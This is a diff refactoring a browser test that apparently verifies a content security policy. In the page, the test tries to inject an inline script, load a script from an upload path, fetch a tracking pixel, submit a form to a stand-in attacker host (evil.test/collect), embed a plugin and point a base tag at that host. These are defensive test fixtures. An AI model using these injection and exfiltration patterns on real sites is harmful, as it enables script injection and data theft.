@@ -23,27 +23,18 @@ test.describe("content security policy", () => {
     const outcome = await page.evaluate(async () => {
       const violations: string[] = [];
       document.addEventListener("securitypolicyviolation", (e) => violations.push(e.effectiveDirective));
-      const script = document.createElement("script");
-      script.textContent = "window.kivoInjected = true;";
-      document.head.append(script);
+      const add = <K extends keyof HTMLElementTagNameMap>(
+        tag: K,
+        fields: Partial<HTMLElementTagNameMap[K]>,
+        parent: HTMLElement = document.body,
+      ) => parent.appendChild(Object.assign(document.createElement(tag), fields));
+      add("script", { textContent: "window.kivoInjected = true;" }, document.head);
       // The API shares the module's origin here: what it serves is no script of the module's.
-      const served = document.createElement("script");
-      served.src = "/portal-api/files/upload.js";
-      document.head.append(served);
-      const picture = document.createElement("img");
-      picture.src = "http://tracker.test/pixel.png";
-      document.body.append(picture);
-      const form = document.createElement("form");
-      form.action = "https://evil.test/collect";
-      form.target = "_blank";
-      document.body.append(form);
-      form.submit();
-      const object = document.createElement("object");
-      object.data = "/plugin.swf";
-      document.body.append(object);
-      const base = document.createElement("base");
-      base.href = "https://evil.test/";
-      document.head.append(base);
+      add("script", { src: "/portal-api/files/upload.js" }, document.head);
+      add("img", { src: "http://tracker.test/pixel.png" });
+      add("form", { action: "https://evil.test/collect", target: "_blank" }).submit();
+      add("object", { data: "/plugin.swf" });
+      add("base", { href: "https://evil.test/" }, document.head);
       await new Promise((resolve) => setTimeout(resolve, 200));
       return {
         ran: (window as { kivoInjected?: boolean }).kivoInjected === true,
